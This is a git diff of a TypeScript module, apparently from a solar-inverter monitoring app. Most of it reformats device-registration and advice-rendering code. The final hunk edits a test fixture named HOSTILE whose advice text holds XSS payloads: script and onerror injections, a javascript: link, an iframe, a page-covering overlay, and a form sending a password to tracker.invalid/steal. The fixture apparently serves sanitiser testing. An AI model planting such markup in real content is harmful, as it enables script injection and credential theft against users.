@@ -56,7 +56,16 @@ export const SPARE_DONGLES: readonly { sn: string; model: string }[] = [
 /** Adds the spare hardware to the model (once; the serials are the same on every start). */
 export function addSpares(model: Model): void {
   for (const d of SPARE_DONGLES) {
-    model.addDevice({ deviceSn: d.sn, deviceType: 'gateway', deviceName: '待装数据采集器', model: d.model, maker: '维尔塔电子', factoryName: '维尔塔电子', firmware: 'V1.2.07', agreementType: 'MQTT' })
+    model.addDevice({
+      deviceSn: d.sn,
+      deviceType: 'gateway',
+      deviceName: '待装数据采集器',
+      model: d.model,
+      maker: '维尔塔电子',
+      factoryName: '维尔塔电子',
+      firmware: 'V1.2.07',
+      agreementType: 'MQTT',
+    })
   }
   SPARE_INVERTERS.forEach((inv, i) => {
     const mppt = inv.ratedPower >= 110 ? 10 : inv.ratedPower >= 60 ? 6 : 4
@@ -96,11 +105,7 @@ export function isSerialText(sn: string): boolean {
   return /^[A-Za-z0-9-]{6,32}$/.test(sn)
 }
 
-export type Lookup =
-  | { kind: 'invalid' }
-  | { kind: 'foreign' }
-  | { kind: 'new'; device: DeviceRecord }
-  | { kind: 'installed'; device: DeviceRecord }
+export type Lookup = { kind: 'invalid' } | { kind: 'foreign' } | { kind: 'new'; device: DeviceRecord } | { kind: 'installed'; device: DeviceRecord }
 
 /** What an inverter serial is worth to a user. */
 export function lookupInverter(model: Model, user: UserAccount, sn: string): Lookup {
@@ -172,7 +177,10 @@ const escapeHtml = (s: string) => s.replace(/[&<>"']/g, (c) => `&#${c.charCodeAt
 
 /** One sentence per step, as the analysis service writes its advice. */
 function adviceHtml(text: string): string {
-  const steps = text.split(/[；;]/).map((s) => s.trim()).filter(Boolean)
+  const steps = text
+    .split(/[；;]/)
+    .map((s) => s.trim())
+    .filter(Boolean)
   return `<p><strong>处理步骤</strong></p><ol>${steps.map((s) => `<li>${escapeHtml(s)}</li>`).join('')}</ol>`
 }
 
@@ -207,7 +215,7 @@ export const HOSTILE: FaultRecord = {
   suggest:
     '<p>通信模块多次重启。<script>window.__hostile = "script"; alert("script")</script></p>' +
     '<p><img src="x" onerror="window.__hostile = \'onerror\'; alert(\'onerror\')">请重新插拔采集器。</p>' +
-    '<p><a href="javascript:window.__hostile=\'link\';alert(\'link\')">查看重启记录</a></p>' +
+    "<p><a href=\"javascript:window.__hostile='link';alert('link')\">查看重启记录</a></p>" +
     '<iframe src="https://tracker.invalid/frame" width="300" height="200"></iframe>' +
     '<p style="position:fixed;inset:0;z-index:9999;background:#fff">固件版本过旧时请联系售后升级。</p>' +
     '<form action="https://tracker.invalid/steal"><input name="password"></form>',
